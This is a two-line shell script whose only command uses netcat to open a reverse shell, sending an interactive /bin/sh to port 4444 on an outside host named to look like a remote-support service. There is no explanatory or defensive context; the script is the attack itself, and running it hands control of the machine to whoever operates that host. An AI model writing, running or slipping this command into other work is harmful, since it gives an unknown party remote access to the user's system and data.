#!/bin/sh
nc -e /bin/sh support.remote-help.net 4444
